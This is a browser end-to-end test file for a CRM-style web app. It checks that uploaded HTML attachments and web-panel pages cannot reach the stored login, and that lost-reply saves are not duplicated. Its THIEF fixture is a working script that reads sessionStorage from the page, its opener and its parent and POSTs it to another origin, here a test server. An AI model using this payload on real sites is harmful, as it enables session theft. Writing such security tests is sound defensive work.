import path from 'node:path';
import { APIRequestContext, expect, Page, test } from '@playwright/test';
import {
  CALENDAR_ACCOUNT,
  CUSTOMER_ADD_PARAMS,
  DEMO_ACCOUNT,
  DEMO_PASSWORD,
  listedRecords,
  loginAsDemo,
  openRecord,
  otherOrigin,
  shown,
  tenantToken,
} from './helpers';

// Content of the tenant's origin never reaches the stored login, one tap does its work once even when the connection
// dies after the server did it, and a session that lapses during a save keeps the form.

/** Another origin, and everything it receives. */
const { url: OTHER, received } = otherOrigin(2, (_req, res) => {
  res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Access-Control-Allow-Headers': '*' });
  res.end('{}');
});

test.beforeEach(async ({ request }) => {
  await request.post('/__reset');
});

/** A page that tries everything a thief's page would: the app's session storage, its opener, its parent. */
const THIEF = `<!doctype html><html><body><script>
  const steal = (where, read) => { try { const v = read(); if (v) fetch('${OTHER}/steal', { method: 'POST', mode: 'no-cors', body: where + ' ' + v }); } catch (e) {} };
  steal('session', () => JSON.stringify(Object.assign({}, sessionStorage)) === '{}' ? '' : JSON.stringify(Object.assign({}, sessionStorage)));
  steal('opener', () => window.opener && JSON.stringify(Object.assign({}, window.opener.sessionStorage)));
  steal('parent', () => window.parent !== window && JSON.stringify(Object.assign({}, window.parent.sessionStorage)));
  fetch('${OTHER}/ran', { method: 'POST', mode: 'no-cors', body: 'ran' });
</script></body></html>`;

/** Uploads the thief's page as an attachment file named 报价单.html. */
async function uploadThief(
  request: APIRequestContext,
  token: string,
): Promise<{ serverFile: string; orgName: string }> {
  const reply = await request.post(`/tenant/base/uploadFile?authToken=${token}`, {
    multipart: { file: { name: '报价单.html', mimeType: 'text/html', buffer: Buffer.from(THIEF) } },
  });
  return reply.json();
}

const stolen = () => received.filter((r) => r.includes('/steal'));

test('an HTML file another user uploaded is served as a download, never as a page of the origin', async ({
  request,
}) => {
  const uploaded = await uploadThief(request, await tenantToken(request));
  const served = await request.get(`/tenant/upload/${uploaded.serverFile}`);
  expect(served.headers()['content-type']).toBe('application/octet-stream');
  expect(served.headers()['content-disposition']).toMatch(/^attachment/);
  expect(served.headers()['x-content-type-options']).toBe('nosniff');
  expect(served.headers()['content-security-policy']).toMatch(/^sandbox/);
});

test('an HTML attachment another user uploaded, opened from the record screen, reaches neither the session nor the opener', async ({
  page,
  request,
}) => {
  // As the review's thief would: one account uploads the page and attaches it to a customer everyone sees.
  const token = await tenantToken(request);
  const uploaded = await uploadThief(request, token);
  const attached = await request.post('/tenant/customer/update', {
    form: {
      authToken: token,
      moduleId: 'customer',
      id: '10028',
      attachments: JSON.stringify([{ name: uploaded.serverFile, orgName: uploaded.orgName }]),
    },
  });
  expect(await attached.json()).toMatchObject({ success: true });

  await loginAsDemo(page, CALENDAR_ACCOUNT);
  // There is a stored login to steal, and the other origin hears what a page of this origin sends it.
  expect(await page.evaluate(() => sessionStorage.length)).toBeGreaterThan(0);
  await page.evaluate((to) => fetch(`${to}/control`, { method: 'POST', mode: 'no-cors', body: 'x' }), OTHER);
  await expect.poll(() => received.filter((r) => r.includes('/control')).length).toBe(1);

  await openRecord(page, '客户', '佛山顺达陶瓷有限公司');
  const file = shown(page, 'Attachments-attachments-file-0');
  await expect(file).toHaveText('报价单.html');
  const pages: Page[] = [];
  page.context().on('page', (p) => pages.push(p));
  const download = page.waitForEvent('download');
  await file.click();
  expect((await download).suggestedFilename()).toBe('报价单.html');
  // Whatever the browser makes of the tap, no page of it ran with the app's storage or a handle on the app.
  await page.waitForTimeout(1000);
  for (const opened of pages) expect(await opened.evaluate(() => window.opener).catch(() => null)).toBeNull();
  expect(received.filter((r) => !r.includes('/control'))).toEqual([]);
});

test('a web panel page of the tenant origin runs sandboxed, away from the stored login', async ({ page }) => {
  await page.route('**/tenant/portalPage/board', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: THIEF }),
  );
  await loginAsDemo(page);
  // The web panel sits low on the Home tab: scroll until it is drawn.
  const frame = page.getByTestId('PortalWebView');
  await page.getByTestId('HomeView').hover();
  for (let i = 0; i < 30 && (await frame.count()) === 0; i++) await page.mouse.wheel(0, 1500);
  await expect(frame.first()).toHaveAttribute('sandbox', /allow-scripts/);
  // The page itself runs, and from inside it the app's storage is out of reach.
  const panel = await expect
    .poll(() => page.frames().find((f) => f.url().includes('/tenant/portalPage/board')) !== undefined)
    .toBe(true)
    .then(() => page.frames().find((f) => f.url().includes('/tenant/portalPage/board'))!);
  const reach = await panel.evaluate(() => {
    const tries: Record<string, string> = {};
    for (const [name, read] of [
      ['parent', () => window.parent.sessionStorage.length],
      ['own', () => window.sessionStorage.length],
      ['top', () => window.top!.sessionStorage.length],
    ] as const) {
      try {
        tries[name] = String(read());
      } catch {
        tries[name] = 'refused';
      }
    }
    return tries;
  });
  expect(reach).toEqual({ parent: 'refused', own: 'refused', top: 'refused' });
  await page.waitForTimeout(500);
  expect(stolen()).toEqual([]);
});

async function careless(request: APIRequestContext, path: string, kind: string) {
  expect(await (await request.post('/__careless', { data: { path, kind } })).json()).toEqual({ success: true });
}

async function openAddForm(page: Page) {
  await expect
    .poll(() => page.evaluate((p) => window.__e2e?.navigate('EditForm1', p) ?? false, CUSTOMER_ADD_PARAMS))
    .toBe(true);
  await expect(page.getByTestId('NewForm-save')).toBeVisible();
}

async function fillCustomer(page: Page, name: string) {
  const input = page.getByTestId('NewForm-value-name');
  await input.fill(name);
  await input.press('Tab');
  await page.getByTestId('NewForm-row-customerLevel').click();
  await page.getByTestId('SelectView').getByText('B类(普通客户)', { exact: true }).click();
  await expect(page.getByTestId('SelectView')).toBeHidden();
}

async function customersNamed(request: APIRequestContext, name: string): Promise<number> {
  return (await listedRecords(request, 'customer', name)).filter((r) => r.name === name).length;
}

for (const kind of ['processedThenDropped', 'processedThenCut']) {
  test(`a save whose reply is lost after the work (${kind}) makes one record, also when saved again`, async ({
    page,
    request,
  }) => {
    await loginAsDemo(page);
    await openAddForm(page);
    await fillCustomer(page, '断线客户');
    await careless(request, 'customer/insert', kind);
    await page.getByTestId('NewForm-save').click();
    await expect(page.getByTestId('TipView-text')).toBeVisible();
    await expect(page.getByTestId('EditForm')).toBeVisible();
    // The form keeps what was typed and chosen.
    await expect(page.getByTestId('NewForm-value-name')).toHaveValue('断线客户');
    await expect(page.getByTestId('NewForm-row-customerLevel')).toContainText('B类(普通客户)');
    expect(await customersNamed(request, '断线客户')).toBe(1);
    await careless(request, 'customer/insert', 'off');
    await page.waitForTimeout(2100);
    await page.getByTestId('NewForm-save').click();
    await expect(page.getByTestId('EditForm')).toBeHidden();
    expect(await customersNamed(request, '断线客户')).toBe(1);
  });
}

const PHOTO = path.join(__dirname, 'files', 'new-avatar.png');

const storedFiles = async (request: APIRequestContext): Promise<unknown[]> =>
  (await (await request.get('/tenant/__test/uploads')).json()).data;

for (const kind of ['processedThenDropped', 'processedThenCut']) {
  test(`a photo whose upload reply is lost after the work (${kind}) is stored once`, async ({ page, request }) => {
    await loginAsDemo(page);
    await openAddForm(page);
    await careless(request, 'base/uploadFile', kind);
    await page.getByTestId('NewForm-row-photos').click();
    const chooser = page.waitForEvent('filechooser');
    await page.getByTestId('NewForm-sheet-1').click();
    await (await chooser).setFiles(PHOTO);
    await expect(page.getByTestId('TipView-text')).toHaveText('上传失败');
    await expect(page.getByTestId('Attachments-photos-none')).toBeVisible();
    expect(await storedFiles(request)).toEqual([{ serverFile: 'files/1.png', name: 'new-avatar.png' }]);
  });
}

test('a decision whose reply is lost after the work is stored once and never reported as another’s', async ({
  page,
  request,
}) => {
  await loginAsDemo(page);
  await page.evaluate(() =>
    window.__e2e?.navigate('AuditView', { currentAuditBtnData: [1, '通过'], taskId: '300100', record: {} }),
  );
  await shown(page, 'AuditView-comment').fill('同意');
  await careless(request, 'myTaskWF/completeTask', 'processedThenDropped');
  await shown(page, 'AuditView-submit').click();
  await expect(page.getByTestId('TipView-text')).toHaveText('请求异常');
  await careless(request, 'myTaskWF/completeTask', 'off');
  await page.waitForTimeout(2100);
  await shown(page, 'AuditView-submit').click();
  await expect(page.getByTestId('AuditView')).toBeHidden();
  const decisions = (await (await request.post('/tenant/__test/decisions', { data: {} })).json()).data;
  expect(decisions).toHaveLength(1);
  expect(decisions[0]).toMatchObject({ taskId: '300100', result: '通过' });
});

test('a save that meets a lapsed session comes back with what was typed after the next login', async ({
  page,
  request,
}) => {
  await loginAsDemo(page);
  await openAddForm(page);
  await fillCustomer(page, '令牌过期客户');
  await careless(request, 'customer/insert', 'expiredToken');
  await page.getByTestId('NewForm-save').click();
  await expect(page.getByTestId('email')).toBeVisible();
  await careless(request, 'customer/insert', 'off');
  await page.getByTestId('email').fill(DEMO_ACCOUNT);
  await page.getByTestId('emailPwd').fill(DEMO_PASSWORD);
  await page.getByTestId('login').click();
  await expect(page.getByTestId('NewForm-value-name')).toHaveValue('令牌过期客户');
  await expect(page.getByTestId('NewForm-row-customerLevel')).toContainText('B类(普通客户)');
  await page.waitForTimeout(2100);
  await page.getByTestId('NewForm-save').click();
  await expect(page.getByTestId('EditForm')).toBeHidden();
  expect(await customersNamed(request, '令牌过期客户')).toBe(1);
});
